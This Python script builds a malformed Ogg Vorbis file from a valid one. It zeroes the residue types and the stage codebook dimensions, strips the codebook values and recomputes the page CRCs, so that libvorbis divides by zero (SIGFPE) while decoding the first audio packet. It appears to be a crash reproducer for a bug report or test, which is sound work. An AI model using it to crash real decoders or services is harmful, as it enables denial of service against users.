# Writes a copy of an Ogg Vorbis file (made by sox) whose residues are of type 0 and whose
# residue stage books have no dimensions. The headers still parse; libvorbis then divides by the
# book's dimension while it decodes the first audio packet (SIGFPE).
# Usage: python3 oggWithoutBookDimensions.py IN.ogg OUT.ogg
import struct, sys

def crc(data):
    c = 0
    for b in data:
        c ^= b << 24
        for _ in range(8):
            c = ((c << 1) ^ 0x04c11db7) & 0xffffffff if c & 0x80000000 else (c << 1) & 0xffffffff
    return c

def pages(data):
    at = 0
    while at < len(data):
        assert data[at:at+4] == b'OggS'
        n = data[at+26]
        lacing = data[at+27:at+27+n]
        body = at + 27 + n
        yield data[at:at+27], list(lacing), data[body:body+sum(lacing)]
        at = body + sum(lacing)

class Bits:
    def __init__(self, data):
        self.bits = []
        for b in data:
            for i in range(8):
                self.bits.append((b >> i) & 1)
        self.at = 0
    def read(self, n):
        v = 0
        for i in range(n):
            v |= self.bits[self.at + i] << i
        self.at += n
        return v

def ilog(v):
    r = 0
    while v:
        r += 1
        v >>= 1
    return r

def quantvals1(entries, dim):
    vals = int(entries ** (1.0 / dim))
    while (vals + 1) ** dim <= entries:
        vals += 1
    while vals ** dim > entries:
        vals -= 1
    return vals

def tobits(v, n):
    return [(v >> i) & 1 for i in range(n)]

src = open(sys.argv[1], 'rb').read()
# packets of the first pages (headers)
packets, cur, rest_pages = [], b'', []
for header, lacing, body in pages(src):
    if len(packets) >= 3:
        rest_pages.append((header, lacing, body))
        continue
    pos = 0
    for l in lacing:
        cur += body[pos:pos+l]
        pos += l
        if l < 255:
            packets.append(cur)
            cur = b''
setup = packets[2]
b = Bits(setup)
assert b.read(8) == 5 and bytes(b.read(8) for _ in range(6)) == b'vorbis'
books = b.read(8) + 1
info = []
for k in range(books):
    start = b.at
    assert b.read(24) == 0x564342
    dim_at = b.at
    dim = b.read(16)
    entries = b.read(24)
    ordered = b.read(1)
    if not ordered:
        sparse = b.read(1)
        for j in range(entries):
            if sparse:
                if b.read(1):
                    b.read(5)
            else:
                b.read(5)
    else:
        b.read(5)
        j = 0
        while j < entries:
            num = b.read(ilog(entries - j))
            j += num
    maptype_at = b.at
    maptype = b.read(4)
    values = None
    if maptype in (1, 2):
        b.read(32); b.read(32)
        q = b.read(4) + 1
        b.read(1)
        n = quantvals1(entries, dim) if maptype == 1 else entries * dim
        values = (b.at, n * q)
        b.read(n * q)
    info.append(dict(dim_at=dim_at, dim=dim, maptype_at=maptype_at, maptype=maptype, values=values))
times = b.read(6) + 1
for _ in range(times):
    b.read(16)
floors = b.read(6) + 1
floorbooks = set()
for _ in range(floors):
    t = b.read(16)
    assert t == 1, t
    parts = b.read(5)
    classes = [b.read(4) for _ in range(parts)]
    maxc = max(classes) + 1 if classes else 0
    cdims = []
    for c in range(maxc):
        cdims.append(b.read(3) + 1)
        sub = b.read(2)
        if sub:
            floorbooks.add(b.read(8))
        for _ in range(1 << sub):
            v = b.read(8) - 1
            if v >= 0:
                floorbooks.add(v)
    b.read(2)
    rb = b.read(4)
    for p in range(parts):
        for _ in range(cdims[classes[p]]):
            b.read(rb)
residues = b.read(6) + 1
restypes, stagebooks, groupbooks = [], set(), set()
for _ in range(residues):
    restypes.append(b.at)
    b.read(16)
    b.read(24); b.read(24); b.read(24)
    parts = b.read(6) + 1
    groupbooks.add(b.read(8))
    cascade = []
    for _ in range(parts):
        low = b.read(3)
        if b.read(1):
            low |= b.read(5) << 3
        cascade.append(low)
    for c in cascade:
        for s in range(8):
            if c & (1 << s):
                stagebooks.add(b.read(8))
target = sorted(stagebooks - groupbooks - floorbooks)
bits = b.bits
# edit from the end so earlier offsets hold
edits = []
for at in restypes:
    edits.append((at, 16, tobits(0, 16)))
for k in target:
    i = info[k]
    edits.append((i['dim_at'], 16, tobits(0, 16)))
    edits.append((i['maptype_at'], 4, tobits(2, 4)))
    if i['values']:
        edits.append((i['values'][0], i['values'][1], []))
for at, length, new in sorted(edits, key=lambda e: -e[0]):
    bits[at:at+length] = new
while len(bits) % 8:
    bits.append(0)
setup = bytes(sum(bits[i+j] << j for j in range(8)) for i in range(0, len(bits), 8))

def page(flags, granule, serial, seq, packet_list):
    lacing, body = [], b''
    for p in packet_list:
        n = len(p)
        lacing += [255] * (n // 255) + [n % 255]
        body += p
    h = b'OggS' + bytes([0, flags]) + struct.pack('<QIII', granule, serial, seq, 0) + bytes([len(lacing)]) + bytes(lacing)
    c = crc(h + body)
    return h[:22] + struct.pack('<I', c) + h[26:] + body

serial = struct.unpack('<I', src[14:18])[0]
out = page(2, 0, serial, 0, [packets[0]]) + page(0, 0, serial, 1, [packets[1], setup])
seq = 2
for header, lacing, body in rest_pages:
    h = bytearray(header[:26]) + bytes([len(lacing)]) + bytes(lacing)
    h[18:22] = struct.pack('<I', seq)
    h[22:26] = b'\0\0\0\0'
    h[22:26] = struct.pack('<I', crc(bytes(h) + body))
    out += bytes(h) + body
    seq += 1
open(sys.argv[2], 'wb').write(out)
